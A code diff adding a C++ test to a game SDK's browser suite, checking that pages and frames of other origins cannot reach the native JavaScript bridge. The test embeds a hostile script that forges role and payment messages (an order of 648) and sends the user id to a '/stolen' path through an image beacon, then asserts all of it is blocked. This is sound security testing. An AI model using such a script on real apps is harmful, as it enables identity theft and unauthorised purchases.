@@ -8,6 +8,7 @@
 #include <optional>
 
 #include "platform/dispatch/Clock.h"
+#include "platform/foundation/Base64.h"
 #include "platform/runtime/NSURL.h"
 #include "platform/webkit/ChromiumWebEngine.h"
 #include "shell/GameLoginTestSupport.h"
@@ -86,6 +87,60 @@ TEST_F(GameOnBrowserTest, TheDemoPageGetsTheSdkTypeAndAfterTheChannelsLoginTheUs
     web->evaluateJavaScriptCompletionHandler("document.getElementById('login').click()",
                                              [](const Value&, const Value&) {});
     ASSERT_TRUE(titleHas(web, "user u-77")) << title(web);
+}
+
+// A game page with frames of other origins in it, and then another host in
+// its place: each posts the bridge's messages (a role, an order of 648, a
+// request for the user) and would send the user it is given to its server.
+TEST_F(GameOnBrowserTest, PagesAndFramesOfOtherOriginsDoNotReachTheBridge) {
+    sandbox::FakeServer hostile;
+    const std::string script =
+        "<script>function post(n,b){if(window.webkit&&webkit.messageHandlers[n])webkit.messageHandlers[n]."
+        "postMessage(b);else if(window.__pageMessage)__pageMessage(JSON.stringify([n,b]));}"
+        "function receiveUserInfo(u){new Image().src='" +
+        std::string("/stolen?u=") +
+        "'+u;}post('uploadRoleInfo','{\"RoleName\":\"Mallory\",\"RoleId\":\"r9\"}');"
+        "post('openPay','{\"ProductName\":\"Gems\",\"Money\":648,\"RoleId\":\"r9\"}');post('appLogin','');"
+        "</script>";
+    hostile.route("GET", "/hostile", [script](const sandbox::RecordedRequest& r) {
+        return sandbox::Reply::text(200, "<title>" + r.query + "</title>" + script, "text/html");
+    });
+    ASSERT_TRUE(hostile.start());
+    const std::string otherSite = hostile.url("/hostile?cross-site");
+    const std::string crossSite = "http://localhost" + otherSite.substr(otherSite.find(':', 7));
+    sandbox::FakeServer gameHost;
+    gameHost.route("GET", "/game/indexapp.html",
+                   sandbox::Reply::text(200,
+                                        "<title>game</title><script>function receiveGameSdkType(t){document.title+="
+                                        "' sdk '+t;}function receiveUserInfo(u){document.title+=' user '+u;}"
+                                        "webkit.messageHandlers.isSimulator.postMessage('');</script><iframe src='" +
+                                            hostile.url("/hostile?same-site") + "'></iframe><iframe src='" + crossSite +
+                                            "'></iframe><iframe src='data:text/html;base64," +
+                                            Base64::encode(Bytes(script.begin(), script.end())) + "'></iframe>",
+                                        "text/html"));
+    ASSERT_TRUE(gameHost.start());
+    api.setStartURL(gameHost.url("/game/"));
+    TQUserInfo::sharedUser()->setUserId(Value("u-77"));
+
+    auto web = launchToThePage(kBound);
+    ASSERT_TRUE(web);
+    ASSERT_TRUE(titleHas(web, "sdk GameSdk")) << title(web);  // the game itself is answered
+    auto dropped = [&] {
+        size_t n = 0;
+        for (auto& line : log().lines()) n += line.find("of another origin") != std::string::npos;
+        return n;
+    };
+    ASSERT_TRUE(runUntil([&] { return dropped() >= 9; }, kBound)) << dropped();
+
+    // The page itself goes to the other host, which posts in its turn.
+    web->evaluateJavaScriptCompletionHandler("location='" + hostile.url("/hostile?top") + "'",
+                                             [](const Value&, const Value&) {});
+    ASSERT_TRUE(runUntil([&] { return dropped() >= 12; }, kBound)) << dropped();
+    runUntil([] { return false; }, 1);
+    EXPECT_TRUE(api.callsTo("gameRole").empty());
+    EXPECT_TRUE(api.callsTo("gameOrder").empty());
+    for (auto& r : hostile.requests()) EXPECT_NE(r.path, "/stolen") << r.target;
+    EXPECT_FALSE(log().contains("Mallory"));
 }
 
 }  // namespace
